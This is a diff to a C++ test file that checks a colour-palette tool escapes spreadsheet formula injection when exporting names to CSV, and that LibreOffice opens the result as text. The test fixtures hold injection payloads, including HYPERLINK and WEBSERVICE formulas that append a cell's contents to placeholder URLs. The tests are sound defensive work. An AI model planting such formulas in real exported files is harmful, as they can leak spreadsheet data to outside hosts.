@@ -99,7 +99,29 @@ protected:
     static bool Contains(const std::string& text, const std::string& part) {
         return text.find(part) != std::string::npos;
     }
+    // LibreOffice headless with a private profile, in the scratch folder.
+    static bool HasOffice() { return std::system("command -v soffice >/dev/null 2>&1") == 0; }
+    Result Office(const std::string& args) {
+        return Shell("HOME=\"$PWD/home\" timeout 180 soffice -env:UserInstallation=\"file://$PWD/profile\" --headless " +
+                     args);
+    }
+    // One month of the given colours, a value each from 1.
+    std::string NamesFile(const std::vector<std::string>& names, const std::string& file) {
+        std::vector<Color> colors;
+        Bytes record = Record(2024, 1, {});
+        for (size_t i = 0; i < names.size(); ++i) {
+            colors.push_back(Color{names[i]});
+            fixture::PutBE32(record, static_cast<uint32_t>(i + 1));
+        }
+        return Write(File().Add(3, fixture::ColorTable(0, colors)).Add(4, record).Build(), file);
+    }
 };
+
+// Names a spreadsheet would run as formulas, and names that only look close.
+const std::vector<std::string> kFormulaLikeNames = {
+    R"x(=HYPERLINK("https://example.invalid/?q="&B2,"click"))x",
+    R"x(=_xlfn.WEBSERVICE("http://127.0.0.1/"&B2))x",
+    "+5", "-Blue", "-1", "@SUM(A1)", "\tTab", "'abc", "''x", "'=y", "Red", "a=b"};
 
 TEST_F(Spreadsheet, EveryFlavourImportsWithNoChange) {
     const std::string path = Sample();
@@ -239,6 +261,76 @@ TEST_F(Spreadsheet, ExportWritesTheKindItsExtensionNames) {
                                                "stderr.txt", "stdout.txt", "tabs.csv"}));
 }
 
+TEST_F(Spreadsheet, CsvNamesAreWrittenSafelyAndReadBackExactly) {
+    std::vector<std::string> names = kFormulaLikeNames;
+    names.insert(names.end(), {" =spaced", "\rCR"});
+    const std::string path = NamesFile(names, "f.vsk");
+    const Bytes before = fixture::ReadFile(path);
+    // A ' before = + - @ ' a tab or a carriage return; quotes as CSV needs them.
+    const std::string values = "\n2024-01,1,2,3,4,5,6,7,8,9,10,11,12,13,14\n";
+    const std::string safe =
+        R"x(month,"'=HYPERLINK(""https://example.invalid/?q=""&B2,""click"")","'=_xlfn.WEBSERVICE(""http://127.0.0.1/""&B2)",)x"
+        "'+5,'-Blue,'-1,'@SUM(A1),'\tTab,''abc,'''x,''=y,Red,a=b,\" =spaced\",\"'\rCR\"" + values;
+    const std::string raw =
+        R"x(month,"=HYPERLINK(""https://example.invalid/?q=""&B2,""click"")","=_xlfn.WEBSERVICE(""http://127.0.0.1/""&B2)",)x"
+        "+5,-Blue,-1,@SUM(A1),\"\tTab\",'abc,''x,'=y,Red,a=b,\" =spaced\",\"\rCR\"" + values;
+    ASSERT_EQ(Run("export f.vsk safe.csv").code, 0);
+    EXPECT_EQ(Slurp(Path("safe.csv")), safe);
+    EXPECT_EQ(Run("dump f.vsk --format csv").out, safe);
+    ASSERT_EQ(Run("export f.vsk raw.csv --raw").code, 0);
+    EXPECT_EQ(Slurp(Path("raw.csv")), raw);
+    EXPECT_EQ(Run("dump f.vsk --format csv --raw").out, raw);
+
+    // Each reads back to the same names, the way it was written.
+    for (const char* csv : {"safe.csv", "raw.csv --raw"}) {
+        const Result r = Run(std::string("import f.vsk ") + csv);
+        EXPECT_EQ(r.code, 0) << csv << ": " << r.err;
+        EXPECT_TRUE(Contains(r.out, ": added 0, changed 0, removed 0, leave alone 1 months\n")) << csv << ": " << r.out;
+    }
+    // Read the other way, ''x loses a ', and the message says why.
+    const Result crossed = Run("import f.vsk raw.csv");
+    EXPECT_EQ(crossed.code, 1);
+    EXPECT_TRUE(Contains(crossed.err, "line 1, column 10: \"'x\" is not a colour of f.vsk")) << crossed.err;
+    EXPECT_TRUE(Contains(crossed.err, "--raw reads names as they stand")) << crossed.err;
+
+    // --raw is for CSV alone.
+    for (const char* args : {"export f.vsk out.json --raw", "export f.vsk out.xlsx --raw", "dump f.vsk --raw",
+                             "dump f.vsk --format json --raw"}) {
+        const Result r = Run(args);
+        EXPECT_EQ(r.code, 2) << args;
+        EXPECT_TRUE(Contains(r.err, "--raw")) << args << ": " << r.err;
+    }
+    EXPECT_FALSE(fixture::Exists(Path("out.json")));
+    EXPECT_FALSE(fixture::Exists(Path("out.xlsx")));
+    EXPECT_EQ(fixture::ReadFile(path), before);
+}
+
+TEST_F(Spreadsheet, CsvNamesOpenAsTextInLibreOffice) {
+    if (!HasOffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed: CSV names are not opened in it";
+    // LibreOffice reads a carriage return in a cell as a line feed, and saves
+    // a name that starts with a space without the quotes that keep the space:
+    // such names stay out.
+    NamesFile(kFormulaLikeNames, "f.vsk");
+    ASSERT_EQ(Run("export f.vsk f.csv").code, 0);
+    // Opened with LibreOffice's own settings, and with those of the round trip below.
+    ASSERT_EQ(Office("--convert-to xlsx --outdir plain f.csv").code, 0);
+    ASSERT_EQ(Office("--infilter='Text - txt - csv (StarCalc):44,34,76,1' "
+                     "--convert-to 'csv:Text - txt - csv (StarCalc):59,34,76,1,,0,false,true,true' --outdir saved f.csv")
+                  .code,
+              0);
+    const Result read = ReadWorkbook("plain/f.xlsx");
+    ASSERT_EQ(read.code, 0) << read.err;
+    EXPECT_FALSE(Contains(read.out, " f ")) << "no cell is a formula:\n" << read.out;
+    EXPECT_TRUE(Contains(read.out, R"x(  B1 s "'=HYPERLINK(\"https://example.invalid/?q=\"&B2,\"click\")")x" "\n"
+                                   R"x(  C1 s "'=_xlfn.WEBSERVICE(\"http://127.0.0.1/\"&B2)")x" "\n"
+                                   "  D1 s \"'+5\"\n  E1 s \"'-Blue\"\n  F1 s \"'-1\"\n  G1 s \"'@SUM(A1)\"\n"))
+        << read.out;
+    // Saved back from LibreOffice, the CSV imports with every name and value as it was.
+    const Result back = Run("import f.vsk saved/f.csv");
+    EXPECT_EQ(back.code, 0) << back.err << Slurp(Path("saved/f.csv"));
+    EXPECT_EQ(back.out, "saved/f.csv: added 0, changed 0, removed 0, leave alone 1 months\n");
+}
+
 TEST_F(Spreadsheet, AWorkbookHoldsTheMonthsAChartAndTheColourTable) {
     // Names a spreadsheet would take for formulas, and one in Windows-1252;
     // months before and after what a spreadsheet's dates hold.
@@ -306,9 +398,7 @@ TEST_F(Spreadsheet, AWorkbookOfNoMonthsHasNoChart) {
 }
 
 TEST_F(Spreadsheet, RoundTripsThroughLibreOffice) {
-    if (std::system("command -v soffice >/dev/null 2>&1") != 0) {
-        GTEST_SKIP() << "LibreOffice (soffice) is not installed: the round trip through it is skipped";
-    }
+    if (!HasOffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed: the round trip through it is skipped";
     // Names LibreOffice keeps as they are (it evaluates a CSV cell that starts with "=").
     const std::string path = Write(File()
                                        .Add(3, fixture::ColorTable(0, {Color{"Red"}, Color{"Gr\xFCn"}, Color{"Sea; Blue"}}))
